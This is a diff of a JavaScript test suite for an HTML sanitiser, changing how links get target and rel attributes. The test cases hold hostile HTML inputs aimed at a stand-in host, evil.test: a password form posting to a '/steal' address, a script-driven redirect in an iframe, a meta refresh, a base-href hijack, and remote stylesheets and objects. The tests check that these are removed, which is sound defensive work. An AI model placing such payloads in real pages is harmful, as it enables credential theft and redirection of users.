@@ -41,7 +41,7 @@ describe('rich-text sanitiser', () => {
     ['a password form', '<form action="https://evil.test/steal"><label>密码<input type="password" name="pwd"></label><button>登录</button></form>', '密码登录'],
     ['a frame with its own document', '<iframe srcdoc="&lt;script&gt;top.location=&quot;https://evil.test/&quot;&lt;/script&gt;"></iframe>', ''],
     ['a meta refresh', '<p>稍等</p><meta http-equiv="refresh" content="0;url=https://evil.test/">', '<p>稍等</p>'],
-    ['a base address', '<a href="/help">帮助</a><base href="https://evil.test/">', '<a href="/help" rel="noopener noreferrer">帮助</a>'],
+    ['a base address', '<a href="/help">帮助</a><base href="https://evil.test/">', '<a href="/help" target="_blank" rel="noopener noreferrer">帮助</a>'],
     ['a linked style sheet and embedded objects', '<p>看</p><link rel="stylesheet" href="https://evil.test/x.css"><object data="https://evil.test/x"></object><embed src="https://evil.test/y">', '<p>看</p>'],
   ])('%s is taken out', async (_, hostile, survives) => {
     expect(await sanitized(hostile)).toBe(survives)
@@ -56,9 +56,9 @@ describe('rich-text sanitiser', () => {
     expect(await sanitized(html)).toBe(html)
   })
 
-  it('a link keeps its address and where it opens, and gives the opened page no hold on this one', async () => {
+  it('a link keeps its address, opens apart from the application and gives the opened page no hold on it', async () => {
     expect(await sanitized('<a href="https://example.org/help" target="_blank">帮助</a>')).toBe('<a href="https://example.org/help" target="_blank" rel="noopener noreferrer">帮助</a>')
-    expect(await sanitized('<a href="https://example.org/a" rel="opener">a</a>')).toBe('<a href="https://example.org/a" rel="noopener noreferrer">a</a>')
+    expect(await sanitized('<a href="https://example.org/a" rel="opener" target="_top">a</a>')).toBe('<a href="https://example.org/a" rel="noopener noreferrer" target="_blank">a</a>')
   })
 
   it('with no DOM to sanitise in, a fragment is shown as plain text', () => {
